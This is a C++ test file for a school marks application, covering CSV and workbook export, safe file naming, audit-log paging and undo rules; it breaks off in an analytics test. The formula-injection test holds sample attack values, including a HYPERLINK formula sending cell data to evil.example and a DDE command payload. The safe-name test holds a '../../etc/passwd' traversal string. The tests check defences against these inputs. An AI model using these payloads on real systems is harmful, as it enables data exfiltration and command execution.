// The mark list export (table, term filter, CSV, workbook), the marks reads behind the overview,
// audit log and analytics screens, and their rules.
#include <QFile>
#include <QSignalSpy>
#include <QTemporaryDir>
#include <limits>

#include "controllers/channels/channel_controller.h"
#include "controllers/marks/marks_audit_log_controller.h"
#include "golden.h"
#include "marks_test_world.h"
#include "models/marks/class_marks_status.h"
#include "models/marks/marks_analytics.h"
#include "models/marks/marks_audit.h"
#include "models/marks/marks_export.h"
#include "models/marks/marks_workbook.h"
#include "models/marks/report_card_model.h"
#include "services/marks/marks_reports_service.h"
#include "zip_entries.h"

namespace marks_reports_test_detail {
Json exportReply() { return testutil::readFixture(QStringLiteral("marks/exportMarksClasslist.json")); }
} // namespace marks_reports_test_detail

class MarksReportsTest : public MarksTest {
protected:
    void SetUp() override {
        MarksTest::SetUp();
        setRole("2");
    }
    void setRole(const char *role) {
        ChannelsModel school;
        school.ChannelID = QStringLiteral("501");
        school.SchoolName = QStringLiteral("Sample High");
        school.roleId = QString::fromLatin1(role);
        channels->selectedChannel.set(school);
    }
};

TEST_F(MarksReportsTest, ExportTableHasMarksTermTotalsAndYearAverage) {
    const auto data = MarksExport::fromReply(marks_reports_test_detail::exportReply(), QStringLiteral("Maths"), std::nullopt);
    ASSERT_TRUE(data);
    EXPECT_EQ(data->terms, QStringList({"Term1", "Term2"}));
    const QList<QStringList> expected = {
        {"No", "Learner Name", "Term1 - Tests (Test 1) /50", "Term1 - Tests (Test 2) /100", "Term1 - Project",
         "Term2 - Exam /0", "Term2 - Oral /20", "Term1 Total %", "Term2 Total %", "Year Average %"},
        // 25/50, 90/100, 70/100 -> 70; 10 of a maximum of 0 counts 0, absent left out -> 0; (70 + 0) / 2.
        {"S100", "Anele, \"Ace\" Dube", "25", "90", "70", "10", "A", "70.0", "0.0", "35.0"},
        // Absent, empty, 45 of a missing maximum (100); no mark in term 2: the year is term 1 alone.
        {"T2", "Ben\nBotha", "A", "", "45", "", "", "45.0", "", "45.0"},
        // 5/50, 10.5/100, "abc" as 0 -> 6.8; 20/20 -> 100; the year averages the unrounded terms.
        {"", "שרה כהן", "5", "10.5", "abc", "", "20", "6.8", "100.0", "53.4"},
    };
    EXPECT_EQ(data->csvRows, expected);
    EXPECT_EQ(data->headerRow, expected.first());

    struct Case {
        QStringList selected;
        QList<QStringList> rows;
    };
    const QHash<QString, QString> names;
    const QList<Case> cases = {
        {{"Term1", "Term2"}, expected},
        {{"Term2"},
         {{"No", "Learner Name", "Term2 - Exam /0", "Term2 - Oral /20", "Term2 Total %", "Year Average %"},
          {"S100", "Anele, \"Ace\" Dube", "10", "A", "0.0", "0.0"},
          {"T2", "Ben\nBotha", "", "", "", ""},
          {"", "שרה כהן", "", "20", "100.0", "100.0"}}},
        {{"Term1"},
         {{"No", "Learner Name", "Term1 - Tests (Test 1) /50", "Term1 - Tests (Test 2) /100", "Term1 - Project",
           "Term1 Total %", "Year Average %"},
          {"S100", "Anele, \"Ace\" Dube", "25", "90", "70", "70.0", "70.0"},
          {"T2", "Ben\nBotha", "A", "", "45", "45.0", "45.0"},
          {"", "שרה כהן", "5", "10.5", "abc", "6.8", "6.8"}}},
    };
    for (const Case &c : cases)
        EXPECT_EQ(MarksExport::filterRows(data->csvRows, data->columns, data->terms, c.selected, names), c.rows)
            << c.selected.join(',').toStdString();
}

TEST_F(MarksReportsTest, TermNamesFollowSortedKeysWhileTotalsFollowColumnOrder) {
    Json reply = Json{{"success", true},
                      {"data",
                       {{"columns", Json::array({Json{{"term", "Term2"}, {"description", "A"}, {"maxMark", 10}},
                                                 Json{{"term", "Term1"}, {"description", "B"}, {"maxMark", 10}},
                                                 Json{{"term", "Term3"}, {"description", "C"}, {"maxMark", 10}}})},
                        {"rows", Json::array({Json{{"learnerKey", "1"}, {"learnerName", "X"}, {"marks", {5, 10}}}})}}}};
    const auto data = MarksExport::fromReply(reply, QString(), QStringList({"First", "Second"}));
    ASSERT_TRUE(data);
    EXPECT_EQ(data->subjectName, "Subject");
    EXPECT_EQ(data->headerRow, QStringList({"No", "Learner Name", "Second - A /10", "First - B /10", "Term3 - C /10",
                                            "Second Total %", "First Total %", "Term3 Total %", "Year Average %"}));
    EXPECT_EQ(data->csvRows[1], QStringList({"1", "X", "5", "10", "", "50.0", "100.0", "", "75.0"}));
}

TEST_F(MarksReportsTest, ExportReplyWithoutMarksGivesNothingAndAWrongKindFails) {
    const Json empty = Json{{"success", true}, {"data", {{"columns", Json::array({Json{{"term", "Term1"}}})}, {"rows", Json::array()}}}};
    EXPECT_FALSE(MarksExport::fromReply(empty, "S", std::nullopt));
    EXPECT_FALSE(MarksExport::fromReply(Json{{"success", false}}, "S", std::nullopt));
    EXPECT_FALSE(MarksExport::fromReply(Json{{"success", true}}, "S", std::nullopt));
    const Json wrong = Json{{"success", true}, {"data", {{"columns", "x"}, {"rows", Json::array({1})}}}};
    EXPECT_THROW(MarksExport::fromReply(wrong, "S", std::nullopt), std::runtime_error);
}

TEST_F(MarksReportsTest, CsvQuotesOnlyWhereNeededWithCrLfBetweenRowsAndNoByteOrderMark) {
    const QList<QStringList> rows = {{"No", "Learner Name"}, {"1", "Anele, \"Ace\""}, {"2", "Ben\nBotha"}, {"3", "שרה"}};
    const QByteArray csv = MarksExport::csv(rows);
    EXPECT_EQ(csv, QStringLiteral("No,Learner Name\r\n1,\"Anele, \"\"Ace\"\"\"\r\n2,\"Ben\nBotha\"\r\n3,שרה").toUtf8());
}

TEST_F(MarksReportsTest, CsvCellsASpreadsheetWouldRunAsFormulasGetAnApostrophe) {
    struct Case {
        const char *cell;
        const char *written;
    } cases[] = {
        {"=1+1", "'=1+1"},
        {"=HYPERLINK(\"https://evil.example/?\"&B2,\"Open\")", "\"'=HYPERLINK(\"\"https://evil.example/?\"\"&B2,\"\"Open\"\")\""},
        {"+27 82 555 0101", "'+27 82 555 0101"},
        {"@SUM(A1:A2)", "'@SUM(A1:A2)"},
        {"-1+1", "'-1+1"},
        {"-2+3+cmd|' /C calc'!A0", "'-2+3+cmd|' /C calc'!A0"},
        {"-Oak", "'-Oak"},
        {"\t=1", "'\t=1"},
        {"\r=1", "\"'\r=1\""},
        {"-150", "-150"},
        {"-0.5", "-0.5"},
        {"12.5", "12.5"},
        {"45.0", "45.0"},
        {"A", "A"},
        {"-", "-"},
        {"", ""},
        {"Anele Dube", "Anele Dube"},
        {"Term1 - Tests (Test 1) /50", "Term1 - Tests (Test 1) /50"},
    };
    for (const Case &c : cases) {
        SCOPED_TRACE(c.cell);
        EXPECT_EQ(MarksExport::csv({{"1", QString::fromUtf8(c.cell)}}), QByteArray("1,") + c.written);
    }
    // The learner and activity names of the reply go through the guard; an absent mark stays "A".
    const Json reply = Json{{"success", true},
                            {"data",
                             {{"columns", Json::array({Json{{"term", "Term1"}, {"description", "=cmd"}, {"maxMark", 10}}})},
                              {"rows", Json::array({Json{{"learnerKey", "1"}, {"learnerName", "=1+1"}, {"marks", {-1}}}})}}}};
    const auto data = MarksExport::fromReply(reply, QString(), std::nullopt);
    ASSERT_TRUE(data);
    EXPECT_EQ(MarksExport::csv(data->csvRows), "No,Learner Name,Term1 - =cmd /10,Term1 Total %,Year Average %\r\n1,'=1+1,A,,");
}

TEST_F(MarksReportsTest, WorkbookSectionsWeighSubtasksAndOnlyWeightedSectionsCount) {
    const Json reply = marks_reports_test_detail::exportReply();
    const Json &columns = reply["data"]["columns"];
    const QList<ExcelSection> sections = MarksExport::sections(columns, {"Term1", "Term2"});
    ASSERT_EQ(sections.size(), 4);
    EXPECT_EQ(sections[0].columns, QList<int>({0, 1}));
    EXPECT_EQ(sections[3].weighting, 0); // "none" is not a number
    const QList<ExcelLearnerResult> r = MarksExport::learnerResults(columns, reply["data"]["rows"], sections);
    ASSERT_EQ(r.size(), 3);
    // 50 % at weight 1 and 90 % at weight 2; a missing maximum counts 0 in the workbook.
    EXPECT_NEAR(*r[0].sections[0].percentage, 76.667, 0.001);
    EXPECT_EQ(r[0].sections[0].level, 6);
    EXPECT_EQ(*r[0].sections[1].percentage, 0);
    EXPECT_FALSE(r[0].sections[3].percentage); // absent only
    EXPECT_TRUE(r[0].sections[3].subtasks[0].isAbsent);
    EXPECT_NEAR(*r[0].grandTotal, 76.667 * 40 / 160, 0.001);
    EXPECT_FALSE(r[1].sections[0].percentage);
    // A section of weighting 0 has its own figure but no share in the total.
    EXPECT_EQ(*r[2].sections[3].percentage, 100);
    EXPECT_NEAR(*r[2].grandTotal, (31.0 / 3 * 40) / 100, 0.001);
    // Only Term2 selected: the Exam has no mark for the third learner and Oral weighs 0.
    const QList<ExcelSection> term2 = MarksExport::sections(columns, {"Term2"});
    const QList<ExcelLearnerResult> r2 = MarksExport::learnerResults(columns, reply["data"]["rows"], term2);
    EXPECT_FALSE(r2[2].grandTotal);
    EXPECT_FALSE(r2[2].grandLevel);
}

TEST_F(MarksReportsTest, WorkbookReadsEveryKindOfReceivedMark) {
    // {mark as received, absent, its number, its percentage of 50}.
    struct Case {
        Json raw;
        bool absent;
        std::optional<double> number, percentage;
    };
    const Case cases[] = {
        {40, false, 40, 80},        {"40", false, 40, 80},          {" 40 ", false, 40, 80},
        {40.5, false, 40.5, 81},    {Json(std::uint64_t(25)), false, 25, 50},
        {-1, true, {}, {}},         {"-1", true, {}, {}},           {-3, false, -3, -6},
        {"", false, {}, {}},        {Json(), false, {}, {}},        {"abc", false, {}, 0},
    };
    Json columns = Json::array();
    Json marks = Json::array();
    for (const Case &c : cases) {
        columns.push_back(Json{{"term", "Term1"}, {"criterionId", 1}, {"description", "Test"}, {"weighting", 100},
                               {"activityName", "Part"}, {"maxMark", 50}, {"weight", 1}});
        marks.push_back(c.raw);
    }
    const Json rows = Json::array({Json{{"learnerKey", "1"}, {"learnerName", "Anele"}, {"marks", marks}}});
    const QList<ExcelSection> sections = MarksExport::sections(columns, {"Term1"});
    const QList<ExcelLearnerResult> r = MarksExport::learnerResults(columns, rows, sections);
    ASSERT_EQ(r.size(), 1);
    ASSERT_EQ(r[0].sections.size(), 1);
    const QList<ExcelSubtask> &subtasks = r[0].sections[0].subtasks;
    ASSERT_EQ(subtasks.size(), std::size(cases));
    for (int i = 0; i < subtasks.size(); ++i) {
        SCOPED_TRACE(cases[i].raw.dump());
        EXPECT_EQ(subtasks[i].isAbsent, cases[i].absent);
        EXPECT_EQ(subtasks[i].rawNumber, cases[i].number);
        EXPECT_EQ(subtasks[i].percentage, cases[i].percentage);
        EXPECT_EQ(subtasks[i].rawMark, cases[i].raw);
    }
}

TEST_F(MarksReportsTest, WorkbookReadsBackWithItsSheetsMergedHeadingsAndRotatedHeaders) {
    const Json reply = marks_reports_test_detail::exportReply();
    QString error;
    const QByteArray book = MarksWorkbook::generate("Grade 10A", reply["data"]["columns"], reply["data"]["rows"],
                                                    {"Term1", "Term2"}, "Maths", &error);
    ASSERT_FALSE(book.isEmpty()) << error.toStdString();
    const QMap<QString, QByteArray> files = zipEntries(book);
    const QByteArray workbook = files.value("xl/workbook.xml");
    const qsizetype totals = workbook.indexOf("name=\"TERM TOTALS\""), subtasks = workbook.indexOf("name=\"SUBTASKS\""),
                    breakdown = workbook.indexOf("name=\"BREAKDOWN\"");
    ASSERT_GE(totals, 0);
    EXPECT_LT(totals, subtasks);
    EXPECT_LT(subtasks, breakdown);
    // SUBTASKS: Tests spans its two sub-tasks, Total % and Level; the unnamed Project only Total % and Level.
    const QByteArray sheet2 = files.value("xl/worksheets/sheet2.xml");
    EXPECT_TRUE(sheet2.contains("<mergeCell ref=\"C2:F2\"/>")) << sheet2.right(400).toStdString();
    EXPECT_TRUE(sheet2.contains("<mergeCell ref=\"G2:H2\"/>"));
    // BREAKDOWN: two cells per item, Project included.
    EXPECT_TRUE(files.value("xl/worksheets/sheet3.xml").contains("<mergeCell ref=\"C2:H2\"/>"));
    EXPECT_TRUE(files.value("xl/styles.xml").contains("textRotation=\"90\""));
    EXPECT_TRUE(files.value("xl/styles.xml").contains("3279B6"));
    const QByteArray sheet1 = files.value("xl/worksheets/sheet1.xml");
    EXPECT_TRUE(sheet1.contains("ht=\"120\"")) << sheet1.left(600).toStdString();
    const QByteArray strings = files.value("xl/sharedStrings.xml");
    EXPECT_TRUE(strings.contains("Grade 10A - Maths - Full Breakdown"));
    EXPECT_TRUE(QString::fromUtf8(strings).contains(QStringLiteral("שרה כהן")));

    // No learners and no sections still give a workbook that opens.
    const QByteArray bare = MarksWorkbook::generate("C", Json::array(), Json::array(), {}, "S", &error);
    EXPECT_EQ(zipEntries(bare).value("xl/workbook.xml").count("<sheet "), 3);
}

// A cell the workbook cannot hold is never cut short or left out without a word: the export
// fails and names the cell. A name at the limit (counted in characters, not UTF-16 units) is kept whole.
TEST_F(MarksReportsTest, WorkbookFailsNamingACellItCannotHold) {
    const auto workbook = [](const QString &learner, int items, QString *error) {
        Json columns = Json::array();
        Json marks = Json::array();
        for (int i = 0; i < items; ++i) {
            columns.push_back(Json{{"term", "Term1"}, {"criterionId", 1}, {"description", "Tests"}, {"weighting", 100},
                                   {"activityName", "T" + std::to_string(i)}, {"maxMark", 10}, {"weight", 1}});
            marks.push_back(5);
        }
        const Json rows = Json::array({Json{{"learnerKey", "1"}, {"learnerName", learner}, {"marks", marks}}});
        return MarksWorkbook::generate("Grade 10A", columns, rows, {"Term1"}, "Maths", error);
    };
    const QString atLimit = QString(32766, QChar(u'x')) + QString::fromUcs4(U"\U0001F600"); // 32767 characters
    {
        QString error;
        const QByteArray book = workbook(atLimit, 1, &error);
        ASSERT_TRUE(error.isEmpty()) << error.toStdString();
        EXPECT_TRUE(QString::fromUtf8(zipEntries(book).value("xl/sharedStrings.xml")).contains(atLimit));
    }
    const struct {
        QString learner;
        int items;
        const char *says;
    } cases[] = {
        {atLimit + "y", 1, "The text in cell B4 of sheet \"TERM TOTALS\" is longer than a spreadsheet cell holds (32767 characters)."},
        // BREAKDOWN gives every item two columns: the 8192nd item's first heading is column 16385.
        {"Anele", 8200, "Row 3, column 16385 is beyond the end of a spreadsheet sheet (1048576 rows, 16384 columns)."},
    };
    for (const auto &c : cases) {
        QString error;
        EXPECT_TRUE(workbook(c.learner, c.items, &error).isEmpty()) << c.says;
        EXPECT_EQ(error, c.says);
    }
}

TEST_F(MarksReportsTest, SafeNamesKeepFilesInsideTheFolder) {
    const QList<QPair<QString, QString>> cases = {
        {"Grade 10A", "Grade_10A"},
        {"../../etc/passwd", "etcpasswd"},
        {"a/b\\c:d", "abcd"},
        {QStringLiteral("Term\u0007 1\u202E"), "Term_1"},
        {"..", "export"},
        {"", "export"},
        {QStringLiteral("כיתה ה"), QStringLiteral("כיתה_ה")},
        // Letters and emoji past the first 65 536 characters are two UTF-16 units: kept whole.
        {QStringLiteral("Grade 7 🦁"), QStringLiteral("Grade_7_🦁")},
        {QStringLiteral("𐌲𐌿𐍄𐌹𐍃𐌺 𠀋𠂢"), QStringLiteral("𐌲𐌿𐍄𐌹𐍃𐌺_𠀋𠂢")},
        {QStringLiteral("Team 👨\u200D👩\u200D👧"), QStringLiteral("Team_👨\u200D👩\u200D👧")},
        {QStringLiteral("می\u200Cخواهم"), QStringLiteral("می\u200Cخواهم")},
        // A joiner at an edge, a lone half of a pair and private-use signs stay out.
        {QStringLiteral("\u200DA \u200CB\u200D"), QStringLiteral("A_B")},
        {QString(QChar(0xD83E)) + QStringLiteral("x") + QString(QChar(0xDD81)) + QStringLiteral("\U000F0001y"), QStringLiteral("xy")},
    };
    for (const auto &c : cases)
        EXPECT_EQ(MarksExport::safeBaseName(c.first), c.second) << c.first.toStdString();
    EXPECT_EQ(MarksExport::fileBaseName("Grade 10A", "Maths \"Core\""), "Grade_10A_Maths_Core_marks");
    EXPECT_EQ(MarksExport::fileBaseName(QStringLiteral("10A ⭐"), QStringLiteral("Maths 🧮")), QStringLiteral("10A_⭐_Maths_🧮_marks"));
}

// A name is cut to what a file name can hold as stored (UTF-8), between letters: a class or
// subject named in Greek or CJK still makes a file that can be written.
TEST_F(MarksReportsTest, SafeNamesFitAFileNameInBytesAndKeepWholeLetters) {
    const QString accented = QStringLiteral("e\u0301").repeated(50); // "é" as a letter and its accent
    const struct {
        QString name;
        QString kept; // empty: only checked to fit
    } cases[] = {
        {QString(120, QLatin1Char('a')), QString(120, QLatin1Char('a'))},
        {QString(121, QLatin1Char('a')), QString(120, QLatin1Char('a'))},
        {QString(100, QChar(0x03B1)), QString(60, QChar(0x03B1))},       // Greek: two bytes a letter
        {QString(100, QChar(0x8A18)), QString(40, QChar(0x8A18))},       // CJK: three
        {accented, QStringLiteral("e\u0301").repeated(40)},               // three bytes a letter, never split
        {QStringLiteral("Gr 7 ") + QString(60, QChar(0x03B2)), QStringLiteral("Gr_7_") + QString(57, QChar(0x03B2))},
    };
    QTemporaryDir dir;
    for (const auto &c : cases) {
        const QString base = MarksExport::safeBaseName(c.name);
        SCOPED_TRACE(base.toStdString());
        EXPECT_LE(base.toUtf8().size(), 120);
        EXPECT_EQ(base, c.kept);
        QFile file(dir.filePath(MarksExport::fileBaseName(base, base) + QStringLiteral(".xlsx")));
        EXPECT_TRUE(file.open(QIODevice::WriteOnly)) << file.errorString().toStdString();
    }
}

TEST_F(MarksReportsTest, ExportRequestSendsItsFieldsAndRefusalKeepsTheReplyText) {
    backend.reply("exportMarksClasslist", marks_reports_test_detail::exportReply());
    const Json reply = await(MarksReportsService::exportMarksClasslist("2026", "10", "1,2,3", "7"));
    EXPECT_TRUE(reply["success"].get<bool>());
    EXPECT_EQ(sent("exportMarksClasslist", "SubjectID"), "7");
    EXPECT_EQ(sent("exportMarksClasslist", "Grade"), "10");
    EXPECT_EQ(sent("exportMarksClasslist", "DataYear"), "2026");
    EXPECT_EQ(sent("exportMarksClasslist", "LIDs"), "1,2,3");

    backend.reply("undoMark", Json{{"success", false}, {"message", "Only the latest change can be undone"}});
    const Json undone = await(MarksReportsService::undoMark(55, "2001"));
    EXPECT_FALSE(undone["success"].get<bool>());
    EXPECT_EQ(MarksAudit::undoFailureText(undone), "Only the latest change can be undone");
    EXPECT_EQ(sent("undoMark", "log_id"), "55");
    EXPECT_EQ(sent("undoMark", "caller_tid"), "2001");
}

TEST_F(MarksReportsTest, AuditPagesAppendWithTheirFiltersAndTheTeacherOfATeacher) {
    auto page = [](int from, int n, const Json &total, const Json &more) {
        Json entries = Json::array();
        for (int i = from; i < from + n; ++i)
            entries.push_back(Json{{"id", i}, {"learnerName", i % 2 ? "Anele Dube" : "Ben Botha"}, {"teacherId", "2001"}});
        entries.push_back("not a map");
        return Json{{"success", true}, {"data", {{"entries", entries}, {"totalCount", total}, {"hasMore", more}}}};
    };
    backend.replySequence("getMarksAuditLog", {StandInReply::json(page(0, 50, "120", true)),
                                               StandInReply::json(page(50, 50, 120, "true"))});
    MarksAuditLogController c;
    c.subjectId = QStringLiteral("7");
    c.dateFrom.set(QDate(2026, 3, 1));
    await(c.fetchPage(true));
    EXPECT_EQ(c.entries.get().size(), 50);
    EXPECT_EQ(c.totalCount.get(), 120);
    EXPECT_TRUE(c.hasMore.get());
    auto r = backend.last("getMarksAuditLog");
    EXPECT_EQ(r->field("pageIndex"), "0");
    EXPECT_EQ(r->field("pageSize"), "50");
    EXPECT_EQ(r->field("SubjectId"), "7");
    EXPECT_EQ(r->field("TeacherId"), "2001");
    EXPECT_EQ(r->field("DateFrom"), "2026-03-01");
    EXPECT_FALSE(r->hasField("DateTo"));

    c.search = QStringLiteral("  AN ");
    await(c.loadMore());
    EXPECT_EQ(backend.last("getMarksAuditLog")->field("pageIndex"), "1");
    EXPECT_EQ(c.entries.get().size(), 100);
    EXPECT_EQ(c.entries.get()[50]["id"], 50); // backend order kept
    EXPECT_FALSE(c.hasMore.get());            // the text "true" is not true
    EXPECT_EQ(c.shownEntries.get().size(), 50); // "Anele" holds "an", "Ben Botha" does not

    setRole("1");
    await(c.fetchPage(true));
    EXPECT_FALSE(backend.last("getMarksAuditLog")->hasField("TeacherId"));
    EXPECT_EQ(c.pageIndex.get(), 0);
    EXPECT_EQ(backend.last("getMarksAuditLog")->field("pageIndex"), "0");

    const QList<QPair<Json, QString>> failures = {
        {Json{{"success", false}, {"message", "Not allowed"}}, "Not allowed"},
        {Json{{"success", false}}, "Failed to load audit log."},
        {Json{{"success", true}, {"data", Json::array()}}, "Unexpected response format."},
    };
    for (const auto &f : failures) {
        backend.reply("getMarksAuditLog", f.first);
        await(c.fetchPage(true));
        EXPECT_EQ(c.message.get().value_or("<none>"), f.second);
        EXPECT_FALSE(c.loading.get());
    }

    // A parent who also teaches sees only their own changes; a teacher who also administers, all.
    setRole("3,2");
    await(c.fetchPage(true));
    EXPECT_EQ(backend.last("getMarksAuditLog")->field("TeacherId"), "2001");
    setRole("2,1");
    await(c.fetchPage(true));
    EXPECT_FALSE(backend.last("getMarksAuditLog")->hasField("TeacherId"));

    // A teacher whose teacher record is not known is not sent every teacher's changes.
    setRole("2");
    Di::find<UserController>().teacherRecord.set(TeachersModel{});
    const int asked = backend.count("getMarksAuditLog");
    await(c.fetchPage(true));
    EXPECT_EQ(backend.count("getMarksAuditLog"), asked);
    EXPECT_EQ(c.message.get().value_or("<none>"), "Failed to load audit log.");
    EXPECT_FALSE(c.loading.get());
}

TEST_F(MarksReportsTest, AuditPagesAskedBeforeTheListStartedAgainAreNotAdded) {
    auto page = [](int from, int n, bool more) {
        Json entries = Json::array();
        for (int i = from; i < from + n; ++i)
            entries.push_back(Json{{"id", i}, {"learnerName", "Ben Botha"}, {"teacherId", "2001"}});
        return StandInReply::json(Json{{"success", true}, {"data", {{"entries", entries}, {"totalCount", from + n}, {"hasMore", more}}}});
    };
    backend.replySequence("getMarksAuditLog", {page(0, 50, true), page(50, 50, true), page(500, 50, false), page(900, 10, false)});
    MarksAuditLogController c;
    await(c.fetchPage(true));
    ASSERT_EQ(c.entries.get().size(), 50);
    // The loads before "To" is picked are answered only once its list is in.
    backend.hold("getMarksAuditLog", [](const StandInRequest &r) { return r.field("DateTo").isEmpty(); });
    // "Load More", then "From" and "To" picked while the earlier loads are still out: the range
    // asked for last is the one listed, once.
    auto more = c.loadMore();
    ASSERT_TRUE(testutil::waitUntil([&] { return backend.count("getMarksAuditLog") == 2; }));
    auto from = c.pickFrom(QDate(2026, 3, 1));
    ASSERT_TRUE(testutil::waitUntil([&] { return backend.count("getMarksAuditLog") == 3; }));
    await(c.pickTo(QDate(2026, 3, 9)));
    EXPECT_EQ(backend.last("getMarksAuditLog")->field("DateTo"), "2026-03-09");
    backend.release("getMarksAuditLog");
    await(std::move(more));
    await(std::move(from));
    ASSERT_EQ(c.entries.get().size(), 10);
    EXPECT_EQ(c.entries.get().first()["id"], 900);
    EXPECT_EQ(c.shownEntries.get().size(), 10);
    EXPECT_EQ(c.totalCount.get(), 910);
    EXPECT_FALSE(c.hasMore.get());
    EXPECT_FALSE(c.loading.get());
    EXPECT_FALSE(c.loadingMore.get());
}

// A reload does not keep the old list's "has more": while it is out, and after it is refused,
// there is no next page to offer or load.
TEST_F(MarksReportsTest, AuditReloadOffersNoNextPageOfTheOldList) {
    auto page = [](int from, int n, bool more) {
        Json entries = Json::array();
        for (int i = from; i < from + n; ++i)
            entries.push_back(Json{{"id", i}, {"learnerName", "Ben Botha"}, {"teacherId", "2001"}});
        return StandInReply::json(Json{{"success", true}, {"data", {{"entries", entries}, {"totalCount", 120}, {"hasMore", more}}}});
    };
    const StandInReply refused = StandInReply::json(Json{{"success", false}, {"message", "Not allowed"}});
    backend.replySequence("getMarksAuditLog", {page(0, 50, true), page(500, 50, true), refused});
    MarksAuditLogController c;
    await(c.fetchPage(true));
    ASSERT_TRUE(c.hasMore.get());

    backend.hold("getMarksAuditLog"); // the reload answered only once Load More has been pressed
    auto reload = c.pickFrom(QDate(2026, 3, 1));
    ASSERT_TRUE(testutil::waitUntil([&] { return backend.count("getMarksAuditLog") == 2; }));
    EXPECT_FALSE(c.hasMore.get());
    await(c.loadMore()); // pressed while the reload is out: the old list's page 1 is not asked for
    EXPECT_EQ(backend.count("getMarksAuditLog"), 2);
    backend.release("getMarksAuditLog");
    await(std::move(reload));
    EXPECT_EQ(c.entries.get().size(), 50);
    EXPECT_EQ(c.entries.get().first()["id"], 500);
    EXPECT_TRUE(c.hasMore.get());

    await(c.fetchPage(true)); // refused
    EXPECT_EQ(c.message.get().value_or("<none>"), "Not allowed");
    EXPECT_FALSE(c.hasMore.get());
    await(c.loadMore());
    EXPECT_EQ(backend.count("getMarksAuditLog"), 3);
}

// A next page (Load More) answered once another school was chosen, or another user signed in, is
// that school's or user's: it is not added under the entries shown, and the page is asked again.
TEST_F(MarksReportsTest, AuditNextPageAnsweredAfterASwitchIsNotAdded) {
    auto page = [](int from, int n) {
        Json entries = Json::array();
        for (int i = from; i < from + n; ++i)
            entries.push_back(Json{{"id", i}, {"learnerName", "Ben Botha"}, {"teacherId", "2001"}});
        return StandInReply::json(Json{{"success", true}, {"data", {{"entries", entries}, {"totalCount", 150}, {"hasMore", true}}}});
    };
    for (const char *switched : {"school", "user"}) {
        signIn(QString::fromLatin1(kToken), QStringLiteral("501"));
        backend.replySequence("getMarksAuditLog", {page(0, 50), page(50, 50)});
        MarksAuditLogController c;
        await(c.fetchPage(true));
        ASSERT_EQ(c.entries.get().size(), 50) << switched;
        backend.hold("getMarksAuditLog"); // the next page answered only once the switch is made
        const int asked = backend.count("getMarksAuditLog");
        auto more = c.loadMore();
        ASSERT_TRUE(testutil::waitUntil([&] { return backend.count("getMarksAuditLog") == asked + 1; })) << switched;
        if (QLatin1String(switched) == QLatin1String("school"))
            signIn(QString::fromLatin1(kToken), QStringLiteral("502"));
        else
            signIn(QStringLiteral("another-session"), QStringLiteral("501"));
        backend.release("getMarksAuditLog");
        await(std::move(more));
        EXPECT_EQ(c.entries.get().size(), 50) << switched;
        EXPECT_EQ(c.shownEntries.get().size(), 50) << switched;
        EXPECT_EQ(c.pageIndex.get(), 0) << switched;
        EXPECT_FALSE(c.loadingMore.get()) << switched;
    }
}

TEST_F(MarksReportsTest, UndoRulesAndARefusedUndoLeavesTheLogAsItWas) {
    struct Case {
        const char *role;
        Json entry;
        bool undo;
    };
    const QList<Case> cases = {
        {"1", Json{{"id", 1}, {"changeType", "UPDATE"}, {"teacherId", "9"}}, true},
        {"1", Json{{"id", 1}, {"changeType", "UNDO"}}, false},
        {"2", Json{{"id", 1}, {"teacherId", 2001}}, true},
        {"2", Json{{"id", 1}, {"teacherId", "9"}}, false},
        {"2", Json{{"id", 1}, {"changeType", "UNDO"}, {"teacherId", "2001"}}, false},
        {"3", Json{{"id", 1}, {"teacherId", "2001"}}, false},
        {"", Json{{"id", 1}}, false},
        {"1", Json{{"id", 1}, {"changeType", "REMARK"}}, true}, // an unknown kind is still a change
        // Several roles at the school: an administrator among them is an administrator.
        {"2,1", Json{{"id", 1}, {"teacherId", "9"}}, true},
        {"3,2", Json{{"id", 1}, {"teacherId", "2001"}}, true},
        {"3,2", Json{{"id", 1}, {"teacherId", "9"}}, false},
        {"3,4", Json{{"id", 1}, {"teacherId", "2001"}}, false},
    };
    for (const Case &c : cases)
        EXPECT_EQ(MarksAudit::canUndo(c.entry, QString::fromLatin1(c.role), "2001"), c.undo) << c.entry.dump();

    EXPECT_EQ(MarksAudit::undoQuestion(Json{{"learnerName", "Ben"}, {"newMark", 40}, {"oldMark", "35"}}),
              "Restore Ben's mark from 40 back to 35?");
    EXPECT_EQ(MarksAudit::undoQuestion(Json{{"oldMark", ""}}), "Clear this learner's mark (?) entirely? It had no previous value.");

    const Json entry = Json{{"id", "77"}, {"learnerName", "Anele"}, {"teacherId", "2001"}, {"newMark", "40"}};
    backend.reply("getMarksAuditLog",
                  Json{{"success", true}, {"data", {{"entries", Json::array({entry})}, {"totalCount", 1}, {"hasMore", false}}}});
    MarksAuditLogController c;
    await(c.fetchPage(true));
    backend.reply("undoMark", Json{{"success", false}, {"desc", "The mark was changed again since"}});
    const UndoResult refused = await(c.undo(entry));
    EXPECT_FALSE(refused.ok);
    EXPECT_EQ(refused.text, "The mark was changed again since");
    EXPECT_EQ(backend.count("getMarksAuditLog"), 1); // not reloaded
    EXPECT_EQ(c.entries.get().size(), 1);
    EXPECT_FALSE(c.undoing.get());

    // No reply in time: it may have been undone, which is not "failed"; the log is read again.
    backend.reply("undoMark", Json{{"success", true}}, 504);
    const UndoResult unknown = await(c.undo(entry));
    EXPECT_FALSE(unknown.ok);
    EXPECT_EQ(unknown.text, "No reply came in time: the mark may have been undone. Please check the log before undoing it again.");
    EXPECT_EQ(backend.count("undoMark"), 2);
    EXPECT_EQ(backend.count("getMarksAuditLog"), 2);
    EXPECT_FALSE(c.undoing.get());

    backend.reply("undoMark", Json{{"success", true}, {"data", Json::object()}});
    const UndoResult done = await(c.undo(entry));
    EXPECT_TRUE(done.ok);
    EXPECT_EQ(done.text, "Mark undone successfully");
    EXPECT_EQ(backend.count("getMarksAuditLog"), 3);

    const int undos = backend.count("undoMark");
    EXPECT_FALSE(await(c.undo(Json{{"id", "7x"}, {"teacherId", "2001"}})).sent); // not a whole number
    EXPECT_EQ(backend.count("undoMark"), undos);

    // A parent who also teaches undoes their own change as the teacher they are.
    setRole("3,2");
    backend.reply("undoMark", Json{{"success", true}, {"data", Json::object()}});
    EXPECT_TRUE(await(c.undo(entry)).ok);
    EXPECT_EQ(backend.last("undoMark")->field("caller_tid"), "2001");
}

TEST_F(MarksReportsTest, AnalyticsFiguresComeFromTheReplyAndNoTrendIsMadeUp) {
    const Json subjects = Json::array({Json{{"SubjectId", 1}, {"SubjectName", "Maths"}},
                                       Json{{"SubjectId", "2"}, {"SubjectName", "Art"}, {"trend", {55, 58.5, 61}}},
